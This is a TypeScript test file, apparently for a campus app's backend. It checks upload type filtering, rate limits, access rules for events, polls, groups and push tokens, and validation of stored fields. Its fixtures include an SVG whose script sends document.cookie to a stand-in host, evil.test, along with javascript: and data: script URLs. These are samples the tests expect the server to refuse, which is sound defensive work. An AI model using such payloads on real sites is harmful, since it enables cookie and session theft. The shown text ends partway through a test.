import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { FastifyInstance } from 'fastify';
import { resetTestBackend, startTestBackend, type TestBackend } from '../src/testing.ts';
import { buildServer } from '../src/server.ts';
import { jsonDepthLimit, signInLimits, uploadLimits } from '../src/security.ts';
import { pinMissesPerAddressPerMinute, pinMissesPerMinute } from '../src/routes/polls/pins.ts';

let backend: TestBackend;
beforeAll(async () => {
  backend = await startTestBackend();
});
afterAll(() => backend.close());
beforeEach(() => resetTestBackend(backend, ['auth', 'groups']));

const json = (method: string, path: string, body?: unknown, token?: string) =>
  fetch(`${backend.origin}${path}`, {
    method,
    headers: { 'content-type': 'application/json', ...(token ? { authorization: `Bearer ${token}` } : {}) },
    body: body === undefined ? undefined : JSON.stringify(body),
  });

/** A GET with a JSON body, in the form a browser sends it. */
const getWithBody = (path: string, body: unknown, token: string) =>
  fetch(`${backend.origin}${path}`, {
    method: 'POST',
    headers: { 'content-type': 'application/json', 'x-http-method-override': 'GET', authorization: `Bearer ${token}` },
    body: JSON.stringify(body),
  });

interface Session {
  access: string;
  refresh: string;
  campus?: string;
}

async function session(response: Response): Promise<Session> {
  expect(response.status).toBe(200);
  const body = (await response.json()) as { token: { access_token: string; refresh_token: string }; params?: { oidc_token?: { access_token: string } } };
  return { access: body.token.access_token, refresh: body.token.refresh_token, campus: body.params?.oidc_token?.access_token };
}

/** What else a sign-in sends, as the app does: its device (`{ device: { device_id } }`). */
type SignInExtra = Record<string, unknown>;
const emailLogin = (email: string, password: string, extra: SignInExtra = {}) => json('POST', '/services/auth/login', { auth_type: 'email', creds: { email, password }, ...extra });
const signIn = {
  anonymous: async (extra: SignInExtra = {}) => session(await json('POST', '/services/auth/login', { auth_type: 'anonymous', ...extra })),
  /** acct-ada-email, an events administrator. */
  ada: async (extra: SignInExtra = {}) => session(await emailLogin('ada.lovell@corvale.test', 'Verified#2024', extra)),
  /** acct-dev-phone: no roles, no permissions. */
  dev: async (extra: SignInExtra = {}) => {
    await json('POST', '/services/auth/login', { auth_type: 'twilio_phone', creds: { phone: '+12175550123' } });
    return session(await json('POST', '/services/auth/login', { auth_type: 'twilio_phone', creds: { phone: '+12175550123', code: '246810' }, ...extra }));
  },
  /** A campus sign-on (acct-eli-campus holds the inbox sender permission). */
  campus: async (campusId = 'eli.park', password = 'Campus#2024') => {
    const { login_url, params } = (await (await json('POST', '/services/auth/login-url', { auth_type: 'corvale_oidc', redirect_uri: `${backend.origin}/oidc-auth` })).json()) as {
      login_url: string;
      params: Record<string, unknown>;
    };
    const signedOn = await fetch(`${backend.origin}/sso/campus/login`, {
      method: 'POST',
      headers: { 'content-type': 'application/x-www-form-urlencoded' },
      body: new URLSearchParams({ state: new URL(login_url).searchParams.get('state') ?? '', campus_id: campusId, password }).toString(),
      redirect: 'manual',
    });
    return session(await json('POST', '/services/auth/login', { auth_type: 'corvale_oidc', creds: signedOn.headers.get('location'), params }));
  },
};

const idCard = (uin: string, campusToken: string) => fetch(`${backend.origin}/campus/idcard`, { method: 'POST', headers: { UIN: uin, access_token: campusToken } });

// Files ------------------------------------------------------------------------------------------------------------

const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAgAAAAICAIAAABLbSncAAAAEklEQVR4nGMQsvqPFTGMSgwmCQD6Uqnn2yxhWgAAAABJRU5ErkJggg==', 'base64');
const jpeg = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01]);
const gif = Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1');
const webp = Buffer.concat([Buffer.from('RIFF'), Buffer.from([0x1a, 0, 0, 0]), Buffer.from('WEBPVP8 ')]);
const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("https://evil.test/?"+document.cookie)</script></svg>');
const html = Buffer.from('<!doctype html><script>alert(1)</script>');

function upload(path: string, token: string, bytes: Buffer, type: string, fileName: string): Promise<Response> {
  const form = new FormData();
  form.append('path', 'event/tout');
  form.append('fileName', new Blob([new Uint8Array(bytes)], { type }), fileName);
  return fetch(`${backend.origin}${path}`, { method: 'POST', headers: { authorization: `Bearer ${token}` }, body: form });
}

describe('uploaded files', () => {
  it.each([
    ['an SVG', svg, 'image/svg+xml', 'a.svg', 415],
    ['a PNG renamed .svg', png, 'image/svg+xml', 'a.svg', 415],
    ['SVG bytes declared as PNG', svg, 'image/png', 'a.png', 415],
    ['HTML declared as GIF', html, 'image/gif', 'a.gif', 415],
    ['a JPEG declared as PNG', jpeg, 'image/png', 'a.png', 415],
    ['a PNG', png, 'image/png', 'a.png', 200],
    ['a JPEG', jpeg, 'image/jpeg', 'a.jpg', 200],
    ['a GIF', gif, 'image/gif', 'a.gif', 200],
    ['a WebP', webp, 'image/webp', 'a.webp', 200],
  ])('%s gets the expected answer as image and as profile photo', async (_name, bytes, type, fileName, status) => {
    const { access } = await signIn.ada();
    expect((await upload('/content/image', access, bytes, type, fileName)).status).toBe(status);
    expect((await upload('/content/profile_photo', access, bytes, type, fileName)).status).toBe(status);
  });

  it('refuses a file over the size limit, and uploads past the hourly count of a caller and of an address', async () => {
    let sent = 0;
    const send = async (who: Session, bytes = png) => {
      sent += 1;
      return (await upload(sent % 2 ? '/content/image' : '/content/profile_photo', who.access, bytes, 'image/png', 'a.png')).status;
    };
    const [first, ...others] = [await signIn.ada(), await signIn.dev(), await signIn.campus(), await signIn.campus('fay.nguyen', 'Campus#Staff24'), await signIn.campus('gus.hale', 'Campus#Guest24')];
    expect(await send(first!, Buffer.concat([png, Buffer.alloc(uploadLimits.fileBytes)]))).toBe(413);
    for (let i = 1; i < uploadLimits.perCallerPerHour; i++) expect(await send(first!)).toBe(200);
    expect(await send(first!)).toBe(429);
    // A new sign-in of the same account counts as the same caller.
    expect(await send(await signIn.ada())).toBe(429);
    // Other accounts from the same address reach the address's count.
    for (const other of others) for (let i = 0; i < uploadLimits.perCallerPerHour && sent < uploadLimits.perAddressPerHour; i++) expect(await send(other)).toBe(200);
    expect(sent).toBe(uploadLimits.perAddressPerHour);
    expect(await send(others.at(-1)!)).toBe(429);
  });

  it('takes uploads only from a signed-in account', async () => {
    const [anonymous, ada] = [await signIn.anonymous(), await signIn.ada()];
    const stored = async () => ((await (await fetch(`${backend.origin}/__control/content/uploads`)).json()) as { path: string }[]).map((u) => u.path);
    const before = (await stored()).length;
    for (const path of ['/content/image', '/content/profile_photo']) {
      expect([path, (await upload(path, anonymous.access, png, 'image/png', 'a.png')).status]).toEqual([path, 403]);
      const unsigned = new FormData();
      unsigned.append('fileName', new Blob([new Uint8Array(png)], { type: 'image/png' }), 'a.png');
      expect([path, (await fetch(`${backend.origin}${path}`, { method: 'POST', body: unsigned })).status]).toEqual([path, 401]);
      expect([path, (await upload(path, ada.access, png, 'image/png', 'a.png')).status]).toEqual([path, 200]);
    }
    // Only the signed-in uploads were stored.
    expect((await stored()).slice(before)).toEqual(['/content/image', '/content/profile_photo']);
  });

  it('serves every upload and media file with its fixed type, nosniff and a sandboxing policy', async () => {
    const { access } = await signIn.ada();
    const image = (await (await upload('/content/image', access, gif, 'image/gif', 'a.gif')).json()) as { url: string };
    const photo = (await (await upload('/content/profile_photo', access, png, 'image/png', 'me.png')).json()) as { url: string };
    const served = [
      [await fetch(image.url), 'image/gif'],
      [await fetch(photo.url, { headers: { authorization: `Bearer ${access}` } }), 'image/png'],
      [await fetch(`${backend.origin}/media/campus.png`), 'image/png'],
      [await fetch(`${backend.origin}/media/page.html`), 'text/html; charset=utf-8'],
    ] as const;
    for (const [response, type] of served) {
      expect(response.status).toBe(200);
      expect(response.headers.get('content-type')).toBe(type);
      expect(response.headers.get('x-content-type-options')).toBe('nosniff');
      expect(response.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox");
    }
  });
});

// Access -----------------------------------------------------------------------------------------------------------

const privateEvent = {
  /** Film Society (private): every account's membership is pending. */
  notMember: '0b7e5a9c-6d1f-4c3a-9e2b-000000000104',
  /** Robotics Team (private): every account is a member. */
  member: '0b7e5a9c-6d1f-4c3a-9e2b-000000000102',
};

/** A poll by the campus account, in `groupId`, to the members listed. */
async function poll(creator: Session, groupId: string, toMembers: string[] | null, pin: number): Promise<string> {
  const r = await json('POST', '/polls/polls', { poll: { question: 'Snacks?', options: ['yes', 'no'], group_id: groupId, pin, status: 'started', to_members: toMembers?.map((user_id) => ({ user_id })) } }, creator.access);
  expect(r.status).toBe(200);
  return ((await r.json()) as { id: string }).id;
}

describe('who may read and write what', () => {
  it('lets a sender address only themselves unless the account holds the sender permission', async () => {
    const [anonymous, ada, eli] = [await signIn.anonymous(), await signIn.ada(), await signIn.campus()];
    const send = (from: Session, to: string) => json('POST', '/notifications/api/message', { subject: 'Hi', body: 'Hello', recipients: [{ user_id: to }] }, from.access);
    const cases: [Session, string, number][] = [
      [anonymous, 'acct-ada-email', 403],
      [ada, 'acct-dev-phone', 403],
      [ada, 'acct-ada-email', 200],
      [eli, 'acct-ada-email', 200],
    ];
    for (const [from, to, status] of cases) expect([to, (await send(from, to)).status]).toEqual([to, status]);
    const inbox = (await (await fetch(`${backend.origin}/notifications/api/messages`, { headers: { authorization: `Bearer ${ada.access}` } })).json()) as { subject: string; sender: { user: { user_id: string } } }[];
    expect(inbox.filter((m) => m.subject === 'Hi').map((m) => m.sender.user.user_id).sort()).toEqual(['acct-ada-email', 'acct-eli-campus']);
  });

  it('serves a group-private event only to the group\'s admins and addressed members', async () => {
    const [anonymous, dev] = [await signIn.anonymous(), await signIn.dev()];
    const cases: [Session, string, number][] = [
      [dev, privateEvent.notMember, 404],
      [anonymous, privateEvent.member, 404],
      [dev, privateEvent.member, 200],
    ];
    for (const [who, id, status] of cases) expect([id, (await json('GET', `/events/${id}`, undefined, who.access)).status]).toEqual([id, status]);
    const byIds = (await (await json('GET', `/events?id=${privateEvent.notMember}&id=${privateEvent.member}`, undefined, dev.access)).json()) as { id: string }[];
    expect(byIds.map((e) => e.id)).toEqual([privateEvent.member]);
  });

  it('keeps polls to selected members and polls of private groups from everyone else: not read, not found by pin, no vote', async () => {
    const [eli, ada, dev] = [await signIn.campus(), await signIn.ada(), await signIn.dev()];
    const toAda = await poll(eli, 'grp-008', ['acct-ada-email'], 7101);
    // Robotics Team is private; the phone account leaves it first.
    expect((await json('DELETE', '/groups/group/grp-002/members', undefined, dev.access)).status).toBe(200);
    const robotics = await poll(eli, 'grp-002', null, 7102);
    for (const [id, pin] of [[toAda, 7101], [robotics, 7102]] as const) {
      expect((await json('GET', `/polls/poll/${id}`, undefined, dev.access)).status).toBe(404);
      expect(await (await getWithBody('/polls/polls', { pin }, dev.access)).json()).toEqual([]);
      expect((await json('PUT', `/polls/polls/${id}/vote`, { answer: [0] }, dev.access)).status).toBe(404);
      expect((await json('GET', `/polls/polls/${id}/events`, undefined, dev.access)).status).toBe(404);
    }
    expect((await json('GET', `/polls/poll/${toAda}`, undefined, ada.access)).status).toBe(200);
    expect((await json('PUT', `/polls/polls/${toAda}/vote`, { answer: [1] }, ada.access)).status).toBe(200);
  });

  it('refuses pin look-ups after a run of misses, with Retry-After', async () => {
    const [dev, ada] = [await signIn.dev(), await signIn.ada()];
    for (let i = 0; i < pinMissesPerMinute; i++) expect((await getWithBody('/polls/polls', { pin: 8000 + i }, dev.access)).status).toBe(200);
    const refused = await getWithBody('/polls/polls', { pin: 6850 }, dev.access);
    expect(refused.status).toBe(429);
    expect(Number(refused.headers.get('retry-after'))).toBeGreaterThan(0);
    // Counted per caller.
    expect(await (await getWithBody('/polls/polls', { pin: 6850 }, ada.access)).json()).toHaveLength(1);
  });

  it('counts pin misses per address too, so fresh anonymous tokens do not buy more tries', async () => {
    let missed = 0;
    while (missed < pinMissesPerAddressPerMinute) {
      const fresh = await signIn.anonymous();
      for (let i = 0; i < pinMissesPerMinute && missed < pinMissesPerAddressPerMinute; i++, missed++) expect((await getWithBody('/polls/polls', { pin: 8000 + missed }, fresh.access)).status).toBe(200);
    }
    expect((await getWithBody('/polls/polls', { pin: 6850 }, (await signIn.anonymous()).access)).status).toBe(429);
  });

  it('lets an event move only under a group its editor administers', async () => {
    const dev = await signIn.dev();
    const created = (await (await json('POST', '/events', { title: 'Study Jam' }, dev.access)).json()) as { id: string };
    const move = (groupId: string) => json('PUT', `/events/${created.id}`, { title: 'Study Jam', createdByGroupId: groupId }, dev.access);
    expect((await move('grp-002')).status).toBe(403); // a member only
    expect((await move('grp-001')).status).toBe(200); // an admin
  });

  it('keeps a push token with its account; a previous token removes only the caller\'s own', async () => {
    const [ada, dev, anonymous] = [await signIn.ada(), await signIn.dev(), await signIn.anonymous()];
    const register = (who: Session, body: Record<string, unknown>) => json('POST', '/notifications/api/token', body, who.access);
    const owners = async () =>
      Object.fromEntries(((await (await fetch(`${backend.origin}/__control/inbox/state`)).json()) as { tokens: { token: string; userId: string }[] }).tokens.map((t) => [t.token, t.userId]));
    expect((await register(ada, { token: 'push-ada' })).status).toBe(200);
    expect((await register(dev, { token: 'push-ada' })).status).toBe(409);
    expect((await register(dev, { token: 'push-dev', previous_token: 'push-ada' })).status).toBe(200);
    expect(await owners()).toEqual({ 'push-ada': 'acct-ada-email', 'push-dev': 'acct-dev-phone' });
    // A device that signs in takes its token over from its anonymous identity.
    expect((await register(anonymous, { token: 'push-device' })).status).toBe(200);
    expect((await register(ada, { token: 'push-device' })).status).toBe(200);
    expect((await owners())['push-device']).toBe('acct-ada-email');
    // A topic call follows the same rule: another account's token stays, an anonymous one's moves, a new one is made.
    const topic = (who: Session, token: string) => json('POST', '/notifications/api/topic/athletics.football/subscribe', { token }, who.access);
    expect((await topic(dev, 'push-ada')).status).toBe(409);
    expect((await topic(anonymous, 'push-ada')).status).toBe(409);
    expect((await topic(anonymous, 'push-fresh')).status).toBe(200);
    expect((await topic(dev, 'push-fresh')).status).toBe(200);
    expect(await owners()).toEqual({ 'push-ada': 'acct-ada-email', 'push-dev': 'acct-dev-phone', 'push-device': 'acct-ada-email', 'push-fresh': 'acct-dev-phone' });
  });

  it("gives an account's push token back to the anonymous identity of the device its session signed in on, and to no other caller", async () => {
    const onDevice = (deviceId: string) => ({ device: { type: 'mobile', device_id: deviceId, os: 'test' } });
    const phone = onDevice('device-phone');
    const [device, stranger, otherDevice] = [await signIn.anonymous(phone), await signIn.anonymous(onDevice('device-stranger')), await signIn.anonymous()];
    const [dev, ada] = [await signIn.dev(phone), await signIn.ada()];
    const register = (who: Session, body: Record<string, unknown>) => json('POST', '/notifications/api/token', body, who.access);
    const topic = (who: Session, token: string) => json('POST', '/notifications/api/topic/polls/subscribe', { token }, who.access);
    const owner = async (token: string) =>
      ((await (await fetch(`${backend.origin}/__control/inbox/state`)).json()) as { tokens: { token: string; userId: string }[] }).tokens.find((t) => t.token === token)?.userId;
    expect((await register(device, { token: 'push-phone' })).status).toBe(200);
    const anonymousId = await owner('push-phone');
    // A stranger's anonymous identity names the token just before the device's account takes it: the account does,
    // and neither the stranger, another device nor another account may take it from the account.
    expect((await register(stranger, { token: 'push-phone' })).status).toBe(200);
    expect((await register(dev, { token: 'push-phone' })).status).toBe(200);
    for (const who of [stranger, otherDevice, ada]) {
      expect((await register(who, { token: 'push-phone' })).status).toBe(409);
      expect((await topic(who, 'push-phone')).status).toBe(409);
    }
    // It signs out: the device's anonymous identity takes the token back, by a topic call as by a registration.
    expect((await topic(device, 'push-phone')).status).toBe(200);
    expect(await owner('push-phone')).toBe(anonymousId);
    // The next account to sign in there takes it and hands it back in turn, also after its session is refreshed; a
    // new token keeps where it goes back to.
    const adaOnPhone = await session(await json('POST', '/services/auth/refresh', { refresh_token: (await signIn.ada(phone)).refresh }));
    expect((await register(adaOnPhone, { token: 'push-phone' })).status).toBe(200);
    expect((await register(adaOnPhone, { token: 'push-phone-2', previous_token: 'push-phone' })).status).toBe(200);
    expect((await register(otherDevice, { token: 'push-phone-2' })).status).toBe(409);
    expect((await register(device, { token: 'push-phone-2' })).status).toBe(200);
    expect(await owner('push-phone-2')).toBe(anonymousId);
    // A token the account registered first on the device goes back to the device's identity as well; one registered
    // by a session on another device, or on none named, goes back to nobody there.
    expect((await register(dev, { token: 'push-dev-first' })).status).toBe(200);
    expect((await register(stranger, { token: 'push-dev-first' })).status).toBe(409);
    expect((await register(device, { token: 'push-dev-first' })).status).toBe(200);
    expect((await register(ada, { token: 'push-ada-elsewhere' })).status).toBe(200);
    expect((await register(device, { token: 'push-ada-elsewhere' })).status).toBe(409);
  });

  it("gives a campus-cash summary in full only for the campus token's own UIN; another student's tells eligibility alone", async () => {
    const eli = await signIn.campus();
    const summary = async (path: string) => {
      const r = await fetch(`${backend.origin}/pellamcash/StudentSummary/${path}`, { headers: { access_token: eli.campus! } });
      return { status: r.status, keys: r.status === 200 ? Object.keys((await r.json()) as object) : [] };
    };
    expect(await summary('650055501/Gus/Hale')).toEqual({ status: 200, keys: ['PellamCashEligibility'] });
    expect(await summary('650055501/Gus/Hall')).toEqual({ status: 404, keys: [] });
    expect(await summary('650012345/Eli/Park')).toEqual({ status: 200, keys: ['PellamCashEligibility', 'StudentClassification'] });
  });

  it('ends every token of a deleted account, and a campus token with the access token it came with', async () => {
    const first = await signIn.campus('gus.hale', 'Campus#Guest24');
    const refreshed = await session(await json('POST', '/services/auth/refresh', { refresh_token: first.refresh }));
    expect((await idCard('650055501', first.campus!)).status).toBe(401);
    expect((await idCard('650055501', refreshed.campus!)).status).toBe(200);

    expect((await json('DELETE', '/services/account', undefined, refreshed.access)).status).toBe(200);
    expect((await json('GET', '/services/account', undefined, refreshed.access)).status).toBe(401);
    expect((await json('POST', '/services/auth/refresh', { refresh_token: refreshed.refresh })).status).toBe(401);
    expect((await idCard('650055501', refreshed.campus!)).status).toBe(401);

    const again = await signIn.campus('gus.hale', 'Campus#Guest24');
    await json('POST', '/__control/auth/expire-tokens', {});
    expect((await idCard('650055501', again.campus!)).status).toBe(401);
  });
});

// Groups -----------------------------------------------------------------------------------------------------------

describe('what a group shows to whom', () => {
  type Who = 'anonymous' | 'dev' | 'eli';
  const as = async (who: Who): Promise<Session> => (who === 'anonymous' ? signIn.anonymous() : who === 'dev' ? signIn.dev() : signIn.campus());
  // For the phone account (every account's template): admin of grp-001 and grp-016, member of grp-002, rejected by
  // grp-006 (private), unknown to grp-012 (public). grp-002's post-0034 is private to p-01.
  it.each<[string, Who, string, string, unknown, number]>([
    ["a private group's events, to a non-member", 'dev', 'GET', '/groups/group/grp-006/events', undefined, 403],
    ["a private group's events, to an anonymous caller", 'anonymous', 'GET', '/groups/group/grp-006/events', undefined, 403],
    ["a private group's events, to a member", 'dev', 'GET', '/groups/group/grp-002/events', undefined, 200],
    ["a private group's events in full, to a non-member", 'dev', 'GET', '/events?groupId=grp-006', undefined, 403],
    ["a private group's events in full, to an anonymous caller", 'anonymous', 'GET', '/events?groupId=grp-006', undefined, 403],
    ["a private group's events in full, to a member", 'dev', 'GET', '/events?groupId=grp-002', undefined, 200],
    ['the addressed members of group events, to an anonymous caller', 'anonymous', 'GET', '/groups/group/grp-014/events/v2', undefined, 403],
    ['the addressed members of group events, to a plain member', 'dev', 'GET', '/groups/group/grp-002/events/v2', undefined, 403],
    ['the addressed members of group events, to an admin', 'dev', 'GET', '/groups/group/grp-001/events/v2', undefined, 200],
    ["a public group's posts, to an anonymous caller", 'anonymous', 'GET', '/groups/group/grp-001/posts', undefined, 403],
    ["a public group's posts, to a non-member", 'dev', 'GET', '/groups/group/grp-012/posts', undefined, 403],
    ["a public group's posts, to a member", 'dev', 'GET', '/groups/group/grp-003/posts', undefined, 200],
    ["an abuse report on a private group's post, by an anonymous caller", 'anonymous', 'PUT', '/groups/group/grp-002/posts/post-0031/report/abuse', { comment: 'x' }, 404],
    ["an abuse report on a private post not addressed to the reporter", 'dev', 'PUT', '/groups/group/grp-002/posts/post-0034/report/abuse', { comment: 'x' }, 404],
    ['an abuse report by a member', 'dev', 'PUT', '/groups/group/grp-002/posts/post-0031/report/abuse', { comment: 'x' }, 200],
    ['a reply to a private post not addressed to the member', 'dev', 'POST', '/groups/group/grp-002/posts', { parent_id: 'post-0034', body: 'hi' }, 404],
    ['a reply to a post the member sees', 'dev', 'POST', '/groups/group/grp-002/posts', { parent_id: 'post-0031', body: 'hi' }, 200],
    ["a private group's counts, to a non-member", 'dev', 'GET', '/groups/group/grp-006/stats', undefined, 403],
    ["a private group's counts, to an anonymous caller", 'anonymous', 'GET', '/groups/group/grp-002/stats', undefined, 403],
    ["a private group's counts, to a member", 'dev', 'GET', '/groups/group/grp-002/stats', undefined, 200],
  ])('answers %s with the expected status', async (_name, who, method, path, body, status) => {
    expect((await json(method, path, body, (await as(who)).access)).status).toBe(status);
  });

  it('decides who reads an event by its privacy at each read: a link made while it was public shows it no more once private', async () => {
    const [dev, eli] = [await signIn.dev(), await signIn.campus()];
    const created = (await (await json('POST', '/events', { title: 'Study Jam' }, dev.access)).json()) as { id: string };
    const own = (await (await json('POST', '/groups/groups', { title: 'Probe Society', privacy: 'public' }, eli.access)).json()) as { inserted_id: string };
    expect((await json('POST', `/groups/group/${own.inserted_id}/events`, { event_id: created.id }, eli.access)).status).toBe(200);
    const reads = async (who: Session) => [
      (await json('GET', `/events/${created.id}`, undefined, who.access)).status,
      ((await (await json('GET', `/events?id=${created.id}`, undefined, who.access)).json()) as unknown[]).length,
    ];
    const setPrivate = async (isGroupPrivate: boolean) => expect((await json('PUT', `/events/${created.id}`, { title: 'Study Jam', isGroupPrivate }, dev.access)).status).toBe(200);
    expect(await reads(eli)).toEqual([200, 1]);
    await setPrivate(true);
    expect(await reads(eli)).toEqual([404, 0]);
    expect(await reads(dev)).toEqual([200, 1]);
    await setPrivate(false);
    expect(await reads(eli)).toEqual([200, 1]);
  });

  it('lists members with their e-mail and answers to admins only; everybody else sees the admins by name', async () => {
    const [anonymous, dev] = [await signIn.anonymous(), await signIn.dev()];
    const members = async (who: Session, groupId: string) => (await (await json('GET', `/groups/group/${groupId}/members`, undefined, who.access)).json()) as Record<string, unknown>[];
    for (const [who, groupId] of [[anonymous, 'grp-012'], [dev, 'grp-012'], [dev, 'grp-002']] as const) {
      const list = await members(who, groupId);
      expect(list.length).toBeGreaterThan(0);
      for (const m of list) {
        expect(Object.keys(m).sort()).toEqual(['name', 'officerTitle', 'status', 'user_id']);
        expect(m['status']).toBe('admin');
      }
    }
    const asAdmin = await members(dev, 'grp-016');
    expect(asAdmin.some((m) => m['status'] === 'member' && typeof m['email'] === 'string')).toBe(true);
    expect(asAdmin.some((m) => m['status'] === 'pending')).toBe(true);
  });

  it("shows a post's author and recipients by name and user id only", async () => {
    const dev = await signIn.dev();
    type Post = { member: Record<string, unknown>; to_members: Record<string, unknown>[] | null; replies: Post[] };
    const posts = (await (await json('GET', '/groups/group/grp-001/posts', undefined, dev.access)).json()) as Post[];
    const people = (list: Post[]): Record<string, unknown>[] => list.flatMap((p) => [p.member, ...(p.to_members ?? []), ...people(p.replies)]);
    const shown = people(posts);
    expect(shown.length).toBeGreaterThan(posts.length);
    for (const person of shown) expect(Object.keys(person).sort()).toEqual(['name', 'user_id']);
  });

  it("links to a group only public events and the events its admin created; another group's private event stays unseen", async () => {
    const dev = await signIn.dev();
    const debate = '0b7e5a9c-6d1f-4c3a-9e2b-000000000106'; // private to grp-006
    const open = '0b7e5a9c-6d1f-4c3a-9e2b-000000000101';
    const created = (await (await json('POST', '/groups/groups', { title: 'Probe Society', privacy: 'public' }, dev.access)).json()) as { inserted_id: string };
    const link = (eventId: string) => json('POST', `/groups/group/${created.inserted_id}/events`, { event_id: eventId }, dev.access);
    expect((await link(debate)).status).toBe(404);
    expect((await json('GET', `/events/${debate}`, undefined, dev.access)).status).toBe(404);
    expect((await link(open)).status).toBe(200);
    const own = (await (await json('POST', '/events', { title: 'Probe Night', isGroupPrivate: true }, dev.access)).json()) as { id: string };
    expect((await link(own.id)).status).toBe(200);
    expect(await (await json('GET', `/groups/group/${created.inserted_id}/events`, undefined, dev.access)).json()).toEqual([open, own.id]);
  });
});

// Stored records ---------------------------------------------------------------------------------------------------

describe('records stored as the types they must have', () => {
  // An event with a place, dates in the forms the app posts and its links (an empty website stands for none).
  const event = {
    title: 'Blitz Night',
    location: { description: 'Union, room 210', latitude: 40.1092, longitude: -88.2272 },
    startDate: '2026/12/31T00:30:00',
    startDateLocal: '2026-12-30T18:30:00',
    endDate: '2026/12/31T02:00:00',
    titleURL: '',
    registrationUrl: 'https://tickets.corvale.test/blitz',
    virtualEventUrl: 'HTTP://meet.corvale.test/blitz?room=2',
    isVirtual: true,
    isEventFree: true,
  };
  const todo = { title: 'Read', category: { id: 'c1', name: 'Classes', color: '#ff0000' }, due_date_time: '2026-12-20T15:00:00.000Z', has_due_time: true, reminder_type: 'specific_time', reminder_date_time: '2026-12-20T14:00:00.000Z', work_days: ['2026-12-19'], location: 'Library', description: null, completed: false };
  // Each row: the route, a body, and the field the refusal names (null: stored).
  it.each<[string, string, string, Record<string, unknown>, string | null]>([
    ['a profile name that is an object', 'PUT', '/services/account/profile', { first_name: {} }, 'first_name'],
    ['a profile birth year as text', 'PUT', '/services/account/profile', { birth_year: '2001' }, 'birth_year'],
    ['a profile e-mail that is a number', 'PUT', '/services/account/profile', { email: 5 }, 'email'],
    ['a profile of the right types', 'PUT', '/services/account/profile', { first_name: 'Dev', last_name: null, birth_year: 2001 }, null],
    ["a new account's profile whose name is a number", 'POST', '/services/auth/login', { auth_type: 'twilio_phone', creds: { phone: '+12175550199' }, profile: { first_name: 5 } }, 'first_name'],
    ["a new account's profile of the right types", 'POST', '/services/auth/login', { auth_type: 'twilio_phone', creds: { phone: '+12175550199' }, profile: { first_name: 'Noa', birth_year: null } }, null],
    ['a new to-do titled with an object', 'POST', '/wellness/user/todo_entries', { ...todo, title: {} }, 'title'],
    ['a new to-do due "yesterday"', 'POST', '/wellness/user/todo_entries', { ...todo, due_date_time: 'yesterday' }, 'due_date_time'],
    ['a new to-do whose work days are one text', 'POST', '/wellness/user/todo_entries', { ...todo, work_days: 'x' }, 'work_days'],
    ['a changed to-do at location 5', 'PUT', '/wellness/user/todo_entries/{todo}', { ...todo, location: 5 }, 'location'],
    ['a changed to-do whose category is a text', 'PUT', '/wellness/user/todo_entries/{todo}', { ...todo, category: 'x' }, 'category'],
    ['a changed to-do with an unknown reminder', 'PUT', '/wellness/user/todo_entries/{todo}', { ...todo, reminder_type: 'sometimes' }, 'reminder_type'],
    ['a changed to-do completed "yes"', 'PUT', '/wellness/user/todo_entries/{todo}', { ...todo, completed: 'yes' }, 'completed'],
    ['a changed to-do of the right types', 'PUT', '/wellness/user/todo_entries/{todo}', todo, null],
    ['a ring whose goal is text', 'POST', '/wellness/user/rings', { ring_id: 'ring-b', value: '8' }, 'value'],
    ['a ring named with a number', 'POST', '/wellness/user/rings', { ring_id: 'ring-b', value: 8, name: 5 }, 'name'],
    ['a ring version created at 0', 'POST', '/wellness/user/rings/ring-a/history', { value: 6, date_created: 0 }, 'date_created'],
    ['a ring record made "yesterday"', 'POST', '/wellness/user/rings/ring-a/records', { value: 1, date_created: 'yesterday' }, 'date_created'],
    ['a ring record of the right types', 'POST', '/wellness/user/rings/ring-a/records', { value: 1, date_created: '2026-12-20T15:00:00.000Z' }, null],
    ['a new event described by a number', 'POST', '/events', { ...event, description: 123 }, 'description'],
    ['a new event virtual "yes"', 'POST', '/events', { ...event, isVirtual: 'yes' }, 'isVirtual'],
    ['a new event whose tags are one text', 'POST', '/events', { ...event, tags: 'x' }, 'tags'],
    ['a new event starting "yesterday" on the campus clock', 'POST', '/events', { ...event, startDateLocal: 'yesterday' }, 'startDateLocal'],
    ['a new event whose website is a script', 'POST', '/events', { ...event, titleURL: 'javascript:alert(1)' }, 'titleURL'],
    ['a new event whose image is a script', 'POST', '/events', { ...event, imageURL: 'javascript:alert(1)' }, 'imageURL'],
    ['a new event at a latitude given as text', 'POST', '/events', { ...event, location: { ...event.location, latitude: '40.1' } }, 'location.latitude'],
    ['a new event whose contact has a numeric e-mail', 'POST', '/events', { ...event, contacts: [{ firstName: 'Ada', email: 5 }] }, 'contacts.email'],
    ['a new event of the right types', 'POST', '/events', event, null],
    ['a changed event whose tickets are a script', 'PUT', '/events/{event}', { ...event, registrationUrl: 'javascript:alert(1)' }, 'registrationUrl'],
    ['a changed event whose call is a page in its address', 'PUT', '/events/{event}', { ...event, virtualEventUrl: 'data:text/html,<script>alert(1)</script>' }, 'virtualEventUrl'],
    ['a changed event in person "no"', 'PUT', '/events/{event}', { ...event, isInPerson: 'no' }, 'isInPerson'],
    ['a changed event changed "last week"', 'PUT', '/events/{event}', { ...event, modifiedDate: 'last week' }, 'modifiedDate'],
    ['a changed event in a series of number 1.5', 'PUT', '/events/{event}', { ...event, recurrenceId: 1.5 }, 'recurrenceId'],
    ['a changed event whose occurrence is free "yes"', 'PUT', '/events/{event}', { ...event, recurringEvents: [{ title: 'Again', isEventFree: 'yes' }] }, 'recurringEvents.isEventFree'],
    ['a changed event without a title', 'PUT', '/events/{event}', { ...event, title: undefined }, 'title'],
    ['a changed event of the right types', 'PUT', '/events/{event}', event, null],
  ])('answers %s', async (_name, method, path, body, field) => {
    await fetch(`${backend.origin}/__control/wellness/rings/reset`, { method: 'POST' });
    const dev = await signIn.dev();
    const created = (await (await json('POST', '/wellness/user/todo_entries', { title: 'Seed' }, dev.access)).json()) as { id: string };
    const ownEvent = (await (await json('POST', '/events', { title: 'Seed' }, dev.access)).json()) as { id: string };
